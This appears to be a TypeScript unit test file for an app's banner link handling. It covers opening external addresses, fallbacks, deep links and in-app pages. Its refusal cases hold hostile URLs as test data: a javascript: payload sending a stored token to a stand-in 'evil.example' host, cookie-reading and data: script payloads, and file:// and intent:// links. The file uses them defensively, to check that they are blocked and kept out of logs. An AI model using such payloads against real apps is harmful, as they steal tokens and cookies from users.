/*
 * Taps banners through `openJumpTarget` and opens addresses through `launchExternalUrl`, with
 * recorders in place of the platform, the link store and the page openers. Platform calls land in
 * `links.calls`, in-app effects in `opened` and log output in `logLines`. The type 2 cases run the
 * real `dispatchDeepLink`: `storeLink` writes `stored`, and the deep-link deps read and clear it.
 * This state is rebuilt before each case, so a case can change `links` freely before it taps.
 */
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import type { JumpItem, JumpTarget } from '../models/jumpItem';
import type { ExternalLinks } from '../platform/externalLinks';
import type { DeepLinkDeps } from './deepLinks';
import { launchExternalUrl, openJumpTarget, type JumpDeps } from './jumpTargets';
import { setLogSink } from '../core/log';

/** Records every platform call; `external` decides what opening in another app does. */
class FakeLinks implements ExternalLinks {
  calls: string[] = [];
  /**
   * 'refuses' resolves to false and 'fails' rejects. The two lead to different fallbacks: a
   * refusal to the in-app browser view, a failure to the store page.
   */
  external: 'opens' | 'refuses' | 'fails' = 'opens';
  storeFails = false;

  async openExternal(address: string): Promise<boolean> {
    // Recorded before the outcome is decided, so a refused or failed attempt still shows in
    // `calls`.
    this.calls.push(`external ${address}`);
    if (this.external === 'fails') throw new Error('no launcher');
    return this.external === 'opens';
  }
  async openInAppBrowser(address: string): Promise<void> {
    this.calls.push(`browser ${address}`);
  }
  async openStoreReview(appId: string): Promise<void> {
    this.calls.push(`store ${appId}`);
    if (this.storeFails) throw new Error('no store');
  }
}

let links: FakeLinks;
let stored: string | null;
let opened: string[];
let logLines: string[];
/**
 * Holds what `setLogSink` returned, to be handed back to it in `afterEach`.
 */
let restoreLog: (line: string) => void;
let deps: JumpDeps;

const mounted = { isMounted: true };
/**
 * Fields a case leaves out become null. A null argument gives a banner with no target at all,
 * which does nothing, whereas `banner({})` has a target whose missing type counts as type 1.
 */
const banner = (target: Partial<JumpTarget> | null): JumpItem => ({
  url: 'https://cdn.example.com/banner.png',
  sort: 1,
  jumpOrder: target === null ? null : { appId: null, type: null, url: null, ...target },
});

beforeEach(() => {
  links = new FakeLinks();
  stored = null;
  opened = [];
  logLines = [];
  restoreLog = setLogSink((line) => logLines.push(line));
  const deepLinks: DeepLinkDeps = {
    // `dispatchDeepLink` takes an empty string to mean that no link is stored, so null is turned
    // into one.
    readLink: () => stored ?? '',
    removeLink: async () => {
      stored = null;
    },
    toAnchorInfo: (id) => opened.push(`anchor ${id}`),
    toChat: (id, name) => opened.push(`chat ${id} ${name}`),
    backToIndex: (tab, subTab) => opened.push(`tab ${tab}/${subTab}`),
  };
  deps = {
    links,
    storeLink: async (link) => {
      stored = link;
      // Storing is noted in the same array as the page openings, so a single comparison also
      // proves their order.
      opened.push(`stored ${link}`);
    },
    openWebPage: (url) => opened.push(`web page ${url}`),
    deepLinks,
  };
});

afterEach(() => {
  setLogSink(restoreLog);
});

describe('openJumpTarget', () => {
  it.each<[string, Partial<JumpTarget>]>([
    ['a target without a type', { url: 'https://shop.example.com/offer' }],
    ['type 1', { type: 1, url: 'https://shop.example.com/offer' }],
  ])('%s opens its address in another app', async (_, target) => {
    await openJumpTarget(mounted, banner(target), deps);
    expect(links.calls).toEqual(['external https://shop.example.com/offer']);
  });

  it('type 1 falls back to the in-app browser view when no app takes the address', async () => {
    links.external = 'refuses';
    // `openExternal` resolves to false here and the address is a web address, so the browser view
    // receives the same address.
    await openJumpTarget(mounted, banner({ type: 1, url: 'https://shop.example.com/offer' }), deps);
    expect(links.calls).toEqual(['external https://shop.example.com/offer', 'browser https://shop.example.com/offer']);
  });

  it('type 1 opens the store page of "appId" when opening fails', async () => {
    links.external = 'fails';
    // The rejection jumps past the browser step into the catch block, where `appId` picks the
    // store page.
    await openJumpTarget(mounted, banner({ type: 1, url: 'market://details?id=com.other', appId: 'com.other' }), deps);
    expect(links.calls).toEqual(['external market://details?id=com.other', 'store com.other']);
  });

  it('type 1 ends quietly when the store page fails too', async () => {
    links.external = 'fails';
    links.storeFails = true;
    // The external call and the store call both reject. Each has a catch of its own, so the
    // returned promise still resolves.
    await expect(openJumpTarget(mounted, banner({ type: 1, url: 'https://a.example', appId: 'x' }), deps)).resolves.toBeUndefined();
  });

  it('type 1 does not hand a refused store link to the browser view', async () => {
    links.external = 'refuses';
    // An "itms-apps:" link may leave the app but is not a web address, so nothing follows the
    // refusal.
    await openJumpTarget(mounted, banner({ type: 1, url: 'itms-apps://itunes.apple.com/app/id1' }), deps);
    expect(links.calls).toEqual(['external itms-apps://itunes.apple.com/app/id1']);
  });

  it.each<[string, Partial<JumpTarget>]>([
    ['an empty type 1 address', { type: 1, url: '' }],
    ['a type 1 without an address', { type: 1 }],
    ['an unknown type', { type: 9, url: 'https://a.example' }],
    ['an empty type 3 address', { type: 3, url: '' }],
  ])('%s does nothing', async (_, target) => {
    await openJumpTarget(mounted, banner(target), deps);
    // Both arrays are checked, since a wrong branch could show up as a platform call or as an
    // in-app opening.
    expect([...links.calls, ...opened]).toEqual([]);
  });

  it('a banner without a target does nothing', async () => {
    await openJumpTarget(mounted, banner(null), deps);
    expect([...links.calls, ...opened]).toEqual([]);
  });

  // Type 1 admits web addresses and store links, type 3 web addresses only. That is why "market:"
  // is refused here under type 3 although a type 1 banner may open it.
  it.each<[number, string]>([
    [1, 'javascript:fetch("//evil.example/?t="+localStorage.token)'],
    [1, 'intent://x#Intent;package=com.evil;end'],
    [1, 'file:///data/data/app/secret'],
    [3, 'javascript:alert(document.cookie)'],
    [3, 'data:text/html,<script>parent.alert(1)</script>'],
    [3, 'market://details?id=x'],
  ])('type %i refuses %j and logs it without its body or query', async (type, url) => {
    await openJumpTarget(mounted, banner({ type, url }), deps);
    expect([...links.calls, ...opened]).toEqual([]);
    expect(logLines).toHaveLength(1);
    expect(logLines[0]).toContain('address refused');
    // These words come from the bodies and queries of the addresses above; a match would mean that
    // such a part had reached the log.
    expect(logLines[0]).not.toMatch(/token|cookie|secret|evil|alert|package/);
  });

  it('type 2 stores the link before running it, and the run removes it', async () => {
    await openJumpTarget(mounted, banner({ type: 2, url: 'dovrelia://chatpage?id=7&name=Ann' }), deps);
    // The order is essential: the run reads its link back from the store, so running first would
    // find nothing to open.
    expect(opened).toEqual(['stored dovrelia://chatpage?id=7&name=Ann', 'chat 7 Ann']);
    expect(stored).toBeNull();
  });

  it('type 2 with a sub-tab that is not a whole number opens nothing and leaves no link stored', async () => {
    await openJumpTarget(mounted, banner({ type: 2, url: 'dovrelia://home?index=x' }), deps);
    // The sub-tab "x" makes the link parse to nothing, so the storing is the only entry, and the
    // run still clears the link.
    expect(opened).toEqual(['stored dovrelia://home?index=x']);
    expect(stored).toBeNull();
  });

  it('type 3 opens the web page with the address', async () => {
    await openJumpTarget(mounted, banner({ type: 3, url: 'https://help.example.com/faq?lang=en' }), deps);
    expect(opened).toEqual(['web page https://help.example.com/faq?lang=en']);
  });

  it('type 3 opens nothing over a closed view', async () => {
    // The address itself is accepted; only `isMounted: false` keeps the page from opening.
    await openJumpTarget({ isMounted: false }, banner({ type: 3, url: 'https://help.example.com/' }), deps);
    expect(opened).toEqual([]);
  });
});

describe('launchExternalUrl', () => {
  it('opens an allowed address in another app and nowhere else', async () => {
    links.external = 'refuses';
    await launchExternalUrl('https://files.example.com/report.pdf', links);
    // Unlike a type 1 banner, a refusal here is not followed by the in-app browser view.
    expect(links.calls).toEqual(['external https://files.example.com/report.pdf']);
  });

  it('ends silently when opening fails', async () => {
    links.external = 'fails';
    await expect(launchExternalUrl('https://files.example.com/a.pdf', links)).resolves.toBeUndefined();
    // The failure is caught and no store page is tried, since this function takes no `appId`.
    expect(links.calls).toEqual(['external https://files.example.com/a.pdf']);
  });

  it('refuses a script address', async () => {
    await launchExternalUrl('javascript:alert(1)', links);
    expect(links.calls).toEqual([]);
    // The label 'external link' tells this refusal apart from one of a banner, which is logged as
    // 'banner jump'.
    expect(logLines.join('\n')).toContain('external link: address refused javascript:');
  });
});
